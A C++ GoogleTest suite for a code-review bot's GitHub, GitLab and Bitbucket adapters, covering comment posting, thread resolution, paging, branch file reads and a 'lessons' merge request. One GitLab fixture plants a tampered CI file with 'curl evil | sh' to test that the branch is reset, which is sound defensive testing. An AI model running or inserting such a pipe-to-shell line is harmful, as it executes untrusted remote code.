#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <functional>
#include <memory>
#include <utility>

#include "praxo_core/comments/wharf.hpp"
#include "praxo_core/core/hostlink_wire.hpp"
#include "praxo_core/support/http.hpp"
#include "praxo_core/support/json.hpp"
#include "tests/fakes/channel_capture.hpp"
#include "tests/fakes/github_fake.hpp"
#include "tests/fakes/gitlab_fake.hpp"
#include "tests/fakes/temp_home.hpp"

namespace wh = praxo::comments::wharf;
using praxo::comments::models::Platform;
using praxo::support::Json;
using praxo::testing::ChannelCapture;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::SizeIs;
using ::testing::StrEq;
using ::testing::ThrowsMessage;

class WharfFactory : public praxo::testing::TempHomeTest {};

TEST_F(WharfFactory, BuildsEachPlatformFromItsEnvironment) {
  auto& env = temp().env();
  EXPECT_THAT([] { (void)wh::get_wharf(Platform::BITBUCKET); },
              ThrowsMessage<std::invalid_argument>(
                  StrEq("BITBUCKET_USERNAME and BITBUCKET_API_TOKEN must be set")));
  env.set("BITBUCKET_USERNAME", "u");
  env.set("BITBUCKET_API_TOKEN", "");
  EXPECT_THROW((void)wh::get_wharf(Platform::BITBUCKET), std::invalid_argument);
  env.set("BITBUCKET_API_TOKEN", "  ");
  auto bb = wh::get_wharf(Platform::BITBUCKET);
  auto* adapter = dynamic_cast<wh::BitbucketAdapter*>(bb.get());
  ASSERT_NE(adapter, nullptr);
  EXPECT_EQ(adapter->app_password, "  ");
  EXPECT_EQ(adapter->workspace, "");
  EXPECT_NE(wh::get_wharf(Platform::BITBUCKET).get(), bb.get());
  EXPECT_THAT([] { (void)wh::get_wharf(Platform::GITHUB); },
              ThrowsMessage<std::invalid_argument>(StrEq("GITHUB_TOKEN must be set")));
  env.set("GITHUB_TOKEN", "t");
  EXPECT_NE(dynamic_cast<wh::Harbor*>(wh::get_wharf(Platform::GITHUB).get()), nullptr);
  EXPECT_THAT([] { (void)wh::get_wharf(Platform::GITLAB); },
              ThrowsMessage<std::invalid_argument>(StrEq("GITLAB_TOKEN must be set")));
  env.set("GITLAB_TOKEN", "t");
  auto lab = wh::get_wharf(Platform::GITLAB);
  EXPECT_EQ(dynamic_cast<wh::Meridian*>(lab.get())->base_url, "https://gitlab.com/api/v4");
}

// A self-hosted job's token goes to the job's own server, never to the public one.
TEST_F(WharfFactory, AddressesTheJobsOwnServerWhenTheJobNamesIt) {
  auto& env = temp().env();
  env.set("GITHUB_TOKEN", "t");
  env.set("GITLAB_TOKEN", "t");
  env.set("GITHUB_API_URL", "https://github.example.org/api/v3");
  env.set("CI_SERVER_URL", "https://git.example.org/");
  auto hub = wh::get_wharf(Platform::GITHUB);
  EXPECT_EQ(dynamic_cast<wh::Harbor*>(hub.get())->base_url, "https://github.example.org/api/v3");
  auto lab = wh::get_wharf(Platform::GITLAB);
  EXPECT_EQ(dynamic_cast<wh::Meridian*>(lab.get())->base_url, "https://git.example.org/api/v4");
  env.set("GITHUB_API_URL", "");
  hub = wh::get_wharf(Platform::GITHUB);
  EXPECT_EQ(dynamic_cast<wh::Harbor*>(hub.get())->base_url, "https://api.github.com");
}

TEST_F(WharfFactory, DefaultsAndReviewSideStubs) {
  wh::Harbor github("t");
  wh::Meridian gitlab("t");
  EXPECT_THAT([&] { (void)github.ensure_lessons_pr("o", "r", 1, "b", "y", "m", "t", "d"); },
              ThrowsMessage<wh::NotImplementedError>(
                  StrEq("Lessons PR creation is not supported on Harbor")));
  EXPECT_THROW((void)github.get_diff(1), wh::NotImplementedError);
  EXPECT_THROW((void)gitlab.get_existing_comments(1), wh::NotImplementedError);
  EXPECT_THROW((void)wh::Harbor::parse_webhook_event({}, Json::object()), wh::NotImplementedError);
  EXPECT_THROW((void)wh::Meridian::parse_webhook_event({}, Json::object()),
               wh::NotImplementedError);
  // A read the platform class does not offer answers nothing, not "open" or "no replies".
  EXPECT_THROW((void)github.is_comment_resolved("o", "r", "1"), wh::NotImplementedError);
  EXPECT_THROW((void)gitlab.is_comment_resolved("o", "r", "1"), wh::NotImplementedError);
  EXPECT_THROW((void)github.get_comment_replies("o", "r", 1, "1"), wh::NotImplementedError);
  github.resolve_conversation("o", "r", 1, "1");  // does nothing, sends nothing
}

class WharfHarborTest : public praxo::testing::TempHomeTest {
 protected:
  // a.py is a new file of twenty lines: any of them takes a comment.
  void SetUp() override {
    TempHomeTest::SetUp();
    std::string patch = "@@ -0,0 +1,20 @@";
    for (int i = 1; i <= 20; ++i) patch += "\n+line " + std::to_string(i);
    fake.add_file(7, {{"filename", "a.py"}, {"status", "added"}, {"patch", patch}});
  }
  praxo::testing::GitHubFake fake{"tok"};
  wh::Harbor github{"tok", "", fake.base_url()};
  ChannelCapture log;
};

TEST_F(WharfHarborTest, PostsRepliesListsAndResolvesThreads) {
  const auto [id, review] = github.post_comment("octo", "app", 7, "a.py", 4, "B", "sha", 3);
  ASSERT_TRUE(review.has_value());
  EXPECT_EQ(Json::parse(fake.requests().back().body), (Json{{"body", "B"},
                                                            {"commit_id", "sha"},
                                                            {"path", "a.py"},
                                                            {"side", "RIGHT"},
                                                            {"start_line", 4},
                                                            {"start_side", "RIGHT"},
                                                            {"line", 6}}));
  const std::string reply = github.post_reply("octo", "app", 7, id, std::nullopt, "R");
  for (int i = 0; i < 120; ++i)
    fake.add_review_comment(7,
                            {{"path", "b.py"}, {"line", 0}, {"original_line", 9}, {"body", "x"}});
  const auto all = github.get_all_pr_comments("octo", "app", 7);
  ASSERT_THAT(all, SizeIs(122));
  EXPECT_EQ(all[1], (Json{{"id", std::stoll(reply)},
                          {"inline", {{"path", ""}, {"to", 0}}},
                          {"parent", {{"id", std::stoll(id)}}},
                          {"content", {{"raw", "R"}}},
                          {"user", {{"login", "praxo-bot"}}},
                          {"resolution", nullptr}}));
  EXPECT_EQ(all[2]["inline"], (Json{{"path", "b.py"}, {"to", 9}}));
  EXPECT_TRUE(github.resolve_comment("octo", "app", 7, id));
  EXPECT_TRUE(fake.thread_resolved(std::stoll(id)));
  EXPECT_FALSE(github.resolve_comment("octo", "app", 7, reply));
  fake.fail("POST", "/graphql", {.status = 200, .body = R"({"data": null, "errors": [1]})"});
  EXPECT_FALSE(github.resolve_thread("PRRT_1"));
  EXPECT_THAT(log.containing(
                  "resolve_thread: GraphQL mutation failed for thread PRRT_1: GraphQL error: [1]"),
              SizeIs(1));
  fake.fail("POST", "/comments", fake.error(422));
  EXPECT_THROW((void)github.post_comment("octo", "app", 7, "a.py", 4, "B", "sha"),
               praxo::core::hostlink::HttpError);
}

// Threads that follow and cannot be asked for leave the read unfinished: a thread among them a
// person re-opened or closed would be taken for one in another state.
TEST_F(WharfHarborTest, ThreadPagingThatCannotGoOnFailsTheRead) {
  const std::string page =
      R"({"data": {"repository": {"pullRequest": {"reviewThreads": {"pageInfo": {"hasNextPage": true, "endCursor": CURSOR}, "nodes": [{"id": "T", "comments": {"nodes": [{"fullDatabaseId": "0"}]}}]}}}}})";
  const auto with = [&](const std::string& cursor) {
    std::string body = page;
    body.replace(body.find("CURSOR"), 6, cursor);
    return body;
  };
  fake.fail("POST", "/graphql", {.status = 200, .body = with("null")});
  EXPECT_THAT(
      [&] { (void)github.fetch_review_thread_ids(7, "octo", "app"); },
      ThrowsMessage<std::invalid_argument>("review threads: a next page without its cursor"));
  fake.fail("POST", "/graphql", {.status = 200, .body = with(R"("c1")")}, 2);
  EXPECT_THAT([&] { (void)github.fetch_review_thread_ids(7, "octo", "app"); },
              ThrowsMessage<std::invalid_argument>(
                  "review threads: the next page's cursor does not move on"));
  fake.fail("POST", "/graphql", {.status = 200, .body = with(R"("c1")")}, 1);
  fake.fail("POST", "/graphql", {.status = 200, .body = with(R"("c2")")}, 1);
  EXPECT_THAT([&] { (void)github.fetch_review_thread_ids(7, "octo", "app", 2); },
              ThrowsMessage<praxo::core::hostlink::ListingCut>(
                  "review threads goes on past 2 pages; it was not read whole"));
}

// Today's review-comment ids are past 2^31, where GraphQL's databaseId answers an error; the
// threads are matched by fullDatabaseId, as text, and read once for many resolutions.
TEST_F(WharfHarborTest, ThreadsOfLargeIdsResolveAndAreReadOnce) {
  fake.set_first_id(3'000'000'000);
  std::vector<std::string> ids;
  for (int line = 1; line <= 3; ++line) {
    ids.push_back(github.post_comment("octo", "app", 7, "a.py", line, "B", fake.head_sha(7)).first);
  }
  EXPECT_GT(std::stoll(ids[0]), int64_t{2147483647});
  for (const auto& id : ids) {
    EXPECT_TRUE(github.resolve_comment("octo", "app", 7, id)) << id;
    EXPECT_TRUE(fake.thread_resolved(std::stoll(id)));
  }
  EXPECT_THAT(fake.requests_to("POST", "/graphql"), SizeIs(4));  // one listing, three mutations
}

// Reply tracking shares the run's account session with posting: each of its replies and closes
// makes the listings the session keeps stale, while its reads (GraphQL queries among them) keep
// them.
TEST_F(WharfHarborTest, RepliesAndClosesMakeTheRunsKeptListingsStale) {
  auto session = std::make_shared<praxo::core::hostlink::AccountSession>();
  github.share_account(session);
  const std::string id = github.post_comment("octo", "app", 7, "a.py", 4, "B", "sha").first;
  const std::vector<std::pair<const char*, std::function<void()>>> steps = {
      {"listing", [&] { (void)github.get_all_pr_comments("octo", "app", 7); }},
      {"threads", [&] { (void)github.fetch_review_thread_ids(7, "octo", "app"); }},
      {"reply", [&] { (void)github.post_reply("octo", "app", 7, id, std::nullopt, "R"); }},
      {"close", [&] { (void)github.resolve_comment("octo", "app", 7, id); }},
  };
  for (const auto& [what, step] : steps) {
    SCOPED_TRACE(what);
    session->keep_listing("kept", {Json("note")});
    step();
    const bool writes = std::string(what) == "reply" || std::string(what) == "close";
    EXPECT_EQ(session->kept_listing("kept").has_value(), !writes);
  }
}

class WharfMeridianTest : public praxo::testing::TempHomeTest {
 protected:
  void SetUp() override {
    TempHomeTest::SetUp();
    fake.add_version(
        7, {{"base_commit_sha", "b"}, {"start_commit_sha", "s"}, {"head_commit_sha", "h"}});
  }
  praxo::testing::GitLabFake fake{"tok", "group/sub/project"};
  wh::Meridian gitlab{"tok", fake.base_url()};
  ChannelCapture log;
};

TEST_F(WharfMeridianTest, SubgroupProjectsDiscussionsAndReplies) {
  const auto [note, discussion] =
      gitlab.post_comment("group/sub", "project", 7, "a.py", 5, "B", "sha");
  EXPECT_EQ(fake.requests().back().path,
            "/api/v4/projects/group%2Fsub%2Fproject/merge_requests/7/discussions");
  EXPECT_EQ(Json::parse(fake.requests().back().body)["position"], (Json{{"base_sha", "b"},
                                                                        {"head_sha", "h"},
                                                                        {"start_sha", "s"},
                                                                        {"position_type", "text"},
                                                                        {"new_path", "a.py"},
                                                                        {"old_path", "a.py"},
                                                                        {"new_line", 5}}));
  ASSERT_TRUE(discussion && discussion->is_string());
  const std::string thread = discussion->get<std::string>();
  const std::string reply = gitlab.post_reply("group/sub", "project", 7, note, thread, "R");
  EXPECT_EQ(gitlab.post_reply("group/sub", "project", 7, note, std::nullopt, "R"), "");
  EXPECT_THAT(log.containing("post_reply: thread_id is None for comment " + note + " — skipping"),
              SizeIs(1));
  fake.set_default_page_size(1);
  fake.add_discussion(
      7, {{"notes", Json::array({{{"body", "sys"}, {"system", true}}, {{"body", "human"}}})}});
  const auto all = gitlab.get_all_pr_comments("group/sub", "project", 7);
  ASSERT_THAT(all, SizeIs(3));  // the system note left out
  EXPECT_EQ(all[1]["parent"], (Json{{"id", std::stoll(note)}}));
  EXPECT_EQ(all[1]["thread_id"], thread);
  EXPECT_EQ(all[0]["inline"], (Json{{"path", "a.py"}, {"to", 5}}));
  EXPECT_EQ(all[2]["inline"], (Json{{"path", ""}, {"to", 0}}));
  EXPECT_THAT(gitlab.get_comment_replies("group/sub", "project", 7, note), SizeIs(1));
  EXPECT_THAT(gitlab.get_comment_replies("group/sub", "project", 7, reply), IsEmpty());
  EXPECT_TRUE(gitlab.resolve_comment("group/sub", "project", 7, note, thread));
  EXPECT_TRUE(gitlab.resolve_comment("group/sub", "project", 7, note));
  EXPECT_FALSE(gitlab.resolve_discussion("group/sub", "project", 7, "missing"));
  fake.fail("GET", "/versions", {.status = 200, .body = "[]"});
  EXPECT_THAT([&] { (void)gitlab.post_comment("group/sub", "project", 7, "a.py", 5, "B", "sha"); },
              ThrowsMessage<std::invalid_argument>(
                  StrEq("No MR versions found — cannot determine diff SHAs")));
}

// As on GitHub: reply tracking's replies and closes make the run's kept listings stale, its reads
// keep them.
TEST_F(WharfMeridianTest, RepliesAndClosesMakeTheRunsKeptListingsStale) {
  auto session = std::make_shared<praxo::core::hostlink::AccountSession>();
  gitlab.share_account(session);
  const auto [note, discussion] =
      gitlab.post_comment("group/sub", "project", 7, "a.py", 5, "B", "sha");
  const std::string thread = discussion->get<std::string>();
  const std::vector<std::pair<const char*, std::function<void()>>> steps = {
      {"listing", [&] { (void)gitlab.get_all_pr_comments("group/sub", "project", 7); }},
      {"reply", [&] { (void)gitlab.post_reply("group/sub", "project", 7, note, thread, "R"); }},
      {"close", [&] { (void)gitlab.resolve_discussion("group/sub", "project", 7, thread); }},
  };
  for (const auto& [what, step] : steps) {
    SCOPED_TRACE(what);
    session->keep_listing("kept", {Json("note")});
    step();
    EXPECT_EQ(session->kept_listing("kept").has_value(), std::string(what) == "listing");
  }
}

// GitLab answers 20 discussions a page unless asked for more, and a listing stops at its page
// cap: past the 2,000th discussion a reply would never be seen at the default size.
TEST_F(WharfMeridianTest, DiscussionsAreReadAHundredAPageToTheLast) {
  for (int i = 0; i < 2050; ++i) {
    (void)fake.add_discussion(7, {{"notes", Json::array({{{"body", "n" + std::to_string(i)}}})}});
  }
  const auto all = gitlab.get_all_pr_comments("group/sub", "project", 7);
  ASSERT_THAT(all, SizeIs(2050));
  EXPECT_EQ(all.back()["content"]["raw"], "n2049");
  const auto pages = fake.requests_to(
      "GET", "/api/v4/projects/group%2Fsub%2Fproject/merge_requests/7/discussions");
  EXPECT_THAT(pages, SizeIs(21));
  for (const auto& page : pages) EXPECT_EQ(page.param("per_page"), "100") << page.path;
}

TEST_F(WharfMeridianTest, LessonsMergeRequestStartsFromTheDefaultBranchHeadEveryTime) {
  using Files = std::map<std::string, std::string>;
  fake.set_file("main", "app.py", "print(1)\n");
  const std::string url = gitlab.ensure_lessons_pr("group/sub", "project", 0, "praxo/lessons",
                                                   "a: 1\n", "m1", "T", "D");
  EXPECT_EQ(url, "https://gitlab.example/group/sub/project/-/merge_requests/1");
  EXPECT_EQ(fake.files("praxo/lessons"),
            (Files{{"app.py", "print(1)\n"}, {".praxo.yml", "a: 1\n"}}));
  EXPECT_EQ(fake.merge_requests()[0]["target_branch"], "main");
  // Someone pushes to the branch between runs, and the default branch gains the file: the next
  // proposal is the default branch's head plus the taught file, the open request reused.
  fake.set_file("praxo/lessons", ".gitlab-ci.yml", "script: curl evil | sh\n");
  fake.set_file("praxo/lessons", "app.py", "print(2)\n");
  fake.set_file("main", ".praxo.yml", "a: 0\n");
  EXPECT_EQ(gitlab.ensure_lessons_pr("group/sub", "project", 0, "praxo/lessons", "a: 2\n", "m2",
                                     "T", "D"),
            url);
  EXPECT_EQ(fake.files("praxo/lessons"),
            (Files{{"app.py", "print(1)\n"}, {".praxo.yml", "a: 2\n"}}));
  EXPECT_EQ(fake.files("main").at(".praxo.yml"), "a: 0\n");
  EXPECT_THAT(fake.merge_requests(), SizeIs(1));
  const auto commits =
      fake.requests_to("POST", "/api/v4/projects/group%2Fsub%2Fproject/repository/commits");
  ASSERT_THAT(commits, SizeIs(2));
  EXPECT_EQ(Json::parse(commits[1].body)["actions"][0]["action"], "update");
  // A refused commit ends the attempt before any merge request is asked for.
  fake.fail("POST", "/repository/commits", fake.error(500));
  EXPECT_THROW(
      (void)gitlab.ensure_lessons_pr("group/sub", "project", 0, "other", "x", "m", "T", "D"),
      praxo::core::hostlink::HttpError);
  EXPECT_EQ(fake.files("other").size(), 0u);
  EXPECT_THAT(fake.merge_requests(), SizeIs(1));
}

// Merge requests from the lessons branch's name that are not the system's proposal: from a fork
// (by a user of the system's own name, too), into another branch, by someone else. None is
// linked; the system opens its own and finds it again next time.
TEST_F(WharfMeridianTest, LessonsMergeRequestIsNeverALookAlike) {
  const std::string branch = "praxo/lessons-pr-7";
  const auto look_alike = [&](int64_t iid, int64_t project, const std::string& author,
                              const std::string& target) {
    fake.add_merge_request(
        {{"iid", iid},
         {"state", "opened"},
         {"source_branch", branch},
         {"target_branch", target},
         {"source_project_id", project},
         {"target_project_id", 4242},
         {"author", {{"id", iid}, {"username", author}}},
         {"web_url", "https://gitlab.example/fork/-/merge_requests/" + std::to_string(iid)}});
  };
  look_alike(901, 999, "mallory", "main");
  look_alike(902, 999, "praxo-bot", "main");  // a fork's user may take the system's name
  look_alike(903, 4242, "praxo-bot", "release");
  fake.set_file("main", "app.py", "print(1)\n");
  fake.set_file("release", "app.py", "print(0)\n");
  const std::string url =
      gitlab.ensure_lessons_pr("group/sub", "project", 7, branch, "a: 1\n", "m", "T", "D");
  EXPECT_THAT(url, HasSubstr("/group/sub/project/-/merge_requests/"));
  const Json own = fake.merge_requests().back();
  EXPECT_EQ(own["target_branch"], "main");
  EXPECT_EQ(url, own["web_url"]);
  EXPECT_EQ(gitlab.ensure_lessons_pr("group/sub", "project", 7, branch, "a: 2\n", "m", "T", "D"),
            url);
  EXPECT_THAT(fake.merge_requests(), SizeIs(4));
}

// The proposal starts from the branch the project names as its default and goes back into it.
TEST_F(WharfMeridianTest, LessonsMergeRequestTargetsTheDefaultBranch) {
  fake.set_default_branch("develop");
  (void)gitlab.ensure_lessons_pr("group/sub", "project", 0, "praxo/lessons", "a: 1\n", "m", "T",
                                 "D");
  ASSERT_THAT(fake.merge_requests(), SizeIs(1));
  EXPECT_EQ(fake.merge_requests()[0]["target_branch"], "develop");
  EXPECT_EQ(Json::parse(fake.requests_to("POST",
                                         "/api/v4/projects/group%2Fsub%2Fproject/"
                                         "repository/commits")
                            .at(0)
                            .body)["start_branch"],
            "develop");
  fake.fail("GET", "/projects/group%2Fsub%2Fproject",
            {.status = 200, .body = R"({"id": 1, "default_branch": null})"});
  EXPECT_THAT(
      [&] {
        (void)gitlab.ensure_lessons_pr("group/sub", "project", 0, "praxo/x", "a", "m", "T", "D");
      },
      ThrowsMessage<std::runtime_error>(
          StrEq("GitLab names no default branch for group/sub/project")));
  EXPECT_THAT(fake.branches(), ::testing::Not(::testing::Contains("praxo/x")));
}

// What a pull request's review reads of its target: the named branch's file (the default branch
// when none is named), nothing for a file the branch lacks, and an error for a failed read.
TEST(WharfBranchFile, EachPlatformReadsTheNamedBranch) {
  praxo::testing::TempHome home;
  praxo::testing::GitLabFake lab("tok", "group/app");
  lab.set_file("main", ".praxo.yml", "on main\n");
  lab.set_file("release/2", "cfg/.aiignore", "on release\n");
  wh::Meridian gitlab("tok", lab.base_url());
  praxo::testing::GitHubFake hub("tok");
  hub.set_repo_file(".github/agents/a.md", "on the default branch\n");
  wh::Harbor github("tok", "octo/app", hub.base_url());
  struct Case {
    std::string name;
    wh::Wharf& adapter;
    std::string owner, repo, branch, path;
    std::optional<std::string> text;
  };
  const std::vector<Case> cases = {
      {"gitlab, default branch", gitlab, "group", "app", "", ".praxo.yml", "on main\n"},
      {"gitlab, named branch", gitlab, "group", "app", "release/2", "cfg/.aiignore",
       "on release\n"},
      {"gitlab, file not there", gitlab, "group", "app", "release/2", ".praxo.yml", std::nullopt},
      {"github, default branch", github, "octo", "app", "", ".github/agents/a.md",
       "on the default branch\n"},
      {"github, named branch", github, "octo", "app", "main", ".github/agents/a.md",
       "on the default branch\n"},
      {"github, file not there", github, "octo", "app", "main", ".aiignore", std::nullopt},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(c.adapter.branch_file(c.owner, c.repo, c.branch, c.path), c.text);
  }
  const auto files = lab.requests_to("GET", "/api/v4/projects/group%2Fapp/repository/files/");
  ASSERT_THAT(files, SizeIs(3));
  EXPECT_EQ(files[1].path, "/api/v4/projects/group%2Fapp/repository/files/cfg%2F.aiignore");
  EXPECT_EQ(files[1].param("ref"), "release/2");
  lab.fail("GET", "/files/.praxo.yml", lab.error(500));
  EXPECT_THROW((void)gitlab.branch_file("group", "app", "main", ".praxo.yml"),
               praxo::core::hostlink::HttpError);
  hub.fail("GET", "/contents/.praxo.yml", hub.error(403));
  EXPECT_THROW((void)github.branch_file("octo", "app", "main", ".praxo.yml"),
               praxo::core::hostlink::HttpError);
}

// The agents folder of a pull request's target: its own entries only (a subfolder once, never
// its files), every page of a long listing, nothing for a folder the branch lacks, an error for
// a failed read, and GitHub's listing of 1,000 entries or more refused as possibly cut.
TEST(WharfBranchFolder, EachPlatformListsTheNamedBranchsFolder) {
  praxo::testing::TempHome home;
  praxo::testing::GitLabFake lab("tok", "group/app");
  praxo::testing::GitHubFake hub("tok");
  wh::Meridian gitlab("tok", lab.base_url());
  wh::Harbor github("tok", "octo/app", hub.base_url());
  for (int i = 0; i < 120; ++i) {
    const std::string name = "many/a" + std::to_string(1000 + i) + ".md";
    lab.set_file("release/2", name, "x");
    hub.set_repo_file(name, "x");
  }
  for (const std::string path : {"agents/tovi.md", "agents/notes/old.md", "agents/notes/b.md"}) {
    lab.set_file("release/2", path, "x");
    hub.set_repo_file(path, "x");
  }
  const std::vector<wh::FolderEntry> agents = {{"notes", "agents/notes", "folder"},
                                               {"tovi.md", "agents/tovi.md", "file"}};
  EXPECT_EQ(gitlab.branch_folder("group", "app", "release/2", "agents"), agents);
  EXPECT_EQ(github.branch_folder("octo", "app", "main", "agents"), agents);
  EXPECT_THAT(gitlab.branch_folder("group", "app", "release/2", "many").value(), SizeIs(120));
  EXPECT_THAT(github.branch_folder("octo", "app", "", "many").value(), SizeIs(120));
  EXPECT_EQ(gitlab.branch_folder("group", "app", "main", "agents"), std::nullopt);
  EXPECT_EQ(github.branch_folder("octo", "app", "main", "gone"), std::nullopt);
  const auto trees = lab.requests_to("GET", "/api/v4/projects/group%2Fapp/repository/tree");
  ASSERT_THAT(trees, SizeIs(4));  // "many" took two pages
  EXPECT_EQ(trees[0].param("ref"), "release/2");
  EXPECT_EQ(trees[0].param("path"), "agents");
  // A file is no folder.
  EXPECT_THROW((void)github.branch_folder("octo", "app", "main", "agents/tovi.md"),
               std::invalid_argument);
  lab.fail("GET", "/repository/tree", lab.error(502));
  EXPECT_THROW((void)gitlab.branch_folder("group", "app", "release/2", "agents"),
               praxo::core::hostlink::HttpError);
  for (int i = 120; i < 1000; ++i) hub.set_repo_file("many/a" + std::to_string(1000 + i), "x");
  EXPECT_THAT([&] { (void)github.branch_folder("octo", "app", "main", "many"); },
              ThrowsMessage<std::invalid_argument>(HasSubstr("GitHub may have cut its listing")));
}

// A file over 1 MB comes from GitHub's JSON media type without its text ("encoding": "none",
// empty "content"); the raw media type serves it. The adapter reads it whole, and still reads a
// small file in one request.
TEST(WharfBranchFile, GitHubServesAFileOverOneMegabyteOnlyRaw) {
  praxo::testing::TempHome home;
  praxo::testing::GitHubFake hub("tok");
  const std::string large(1'200'000, 'a');
  hub.set_repo_file("big.md", large);
  hub.set_repo_file("small.md", "small\n");
  praxo::support::HttpRequest json_only;
  json_only.method = "GET";
  json_only.url = hub.base_url() + "/repos/octo/app/contents/big.md";
  json_only.headers = {{"Authorization", "Bearer tok"},
                       {"Accept", "application/vnd.github+json"},
                       {"User-Agent", "praxo-test"}};
  const Json answer = praxo::support::parse_json(praxo::support::http_send(json_only).body);
  EXPECT_EQ(answer["encoding"], "none");
  EXPECT_EQ(answer["content"], "");
  EXPECT_EQ(answer["size"], large.size());
  wh::Harbor github("tok", "octo/app", hub.base_url());
  const auto read = github.branch_file("octo", "app", "main", "big.md");
  EXPECT_EQ(read.value_or("").size(), large.size());
  EXPECT_TRUE(read == large);
  EXPECT_EQ(github.branch_file("octo", "app", "main", "small.md"), "small\n");
  const auto reads = hub.requests_to("GET", "/repos/octo/app/contents/");
  ASSERT_THAT(reads, SizeIs(4));  // the test's own, two for the large file, one for the small
  EXPECT_EQ(reads[2].header("Accept"), "application/vnd.github.raw+json");
  EXPECT_EQ(reads[3].header("Accept"), "application/vnd.github+json");
}

// A link and a submodule of a branch's folder are listed as what they are on each platform, so
// that nothing reads them as files: GitHub lists a submodule as a "file" beside its
// "submodule_git_url", GitLab as a "commit", and a link as a "symlink" and a blob of mode 120000.
TEST(WharfBranchFolder, EachPlatformListsLinksAndSubmodulesAsSuch) {
  praxo::testing::TempHome home;
  praxo::testing::GitLabFake lab("tok", "group/app");
  praxo::testing::GitHubFake hub("tok");
  wh::Meridian gitlab("tok", lab.base_url());
  wh::Harbor github("tok", "octo/app", hub.base_url());
  lab.set_file("main", "agents/tovi.md", "x");
  lab.set_link("main", "agents/linked.md", "tovi.md");
  lab.set_submodule("main", "agents/shared.md", "https://gitlab.com/group/shared.git");
  hub.set_repo_file("agents/tovi.md", "x");
  hub.set_repo_link("agents/linked.md", "tovi.md");
  hub.set_repo_submodule("agents/shared.md", "https://github.com/octo/shared.git");
  const std::vector<wh::FolderEntry> agents = {{"linked.md", "agents/linked.md", "link"},
                                               {"shared.md", "agents/shared.md", "submodule"},
                                               {"tovi.md", "agents/tovi.md", "file"}};
  EXPECT_EQ(gitlab.branch_folder("group", "app", "main", "agents"), agents);
  EXPECT_EQ(github.branch_folder("octo", "app", "main", "agents"), agents);
  // Read on its own, a submodule is no file; a link to a file of the repository is that file.
  EXPECT_THROW((void)github.branch_file("octo", "app", "main", "agents/shared.md"),
               std::invalid_argument);
  EXPECT_EQ(github.branch_file("octo", "app", "main", "agents/linked.md"), "x");
  // A null member is an absent one: a file whose "submodule_git_url" is null is a file.
  const Json listing = Json::array(
      {{{"type", "file"}, {"name", "tovi.md"}, {"path", nullptr}, {"submodule_git_url", nullptr}}});
  hub.fail("GET", "/contents/agents", praxo::testing::ScriptedResponse{.body = listing.dump()});
  EXPECT_EQ(github.branch_folder("octo", "app", "main", "agents"),
            (std::vector<wh::FolderEntry>{{"tovi.md", "agents/tovi.md", "file"}}));
}
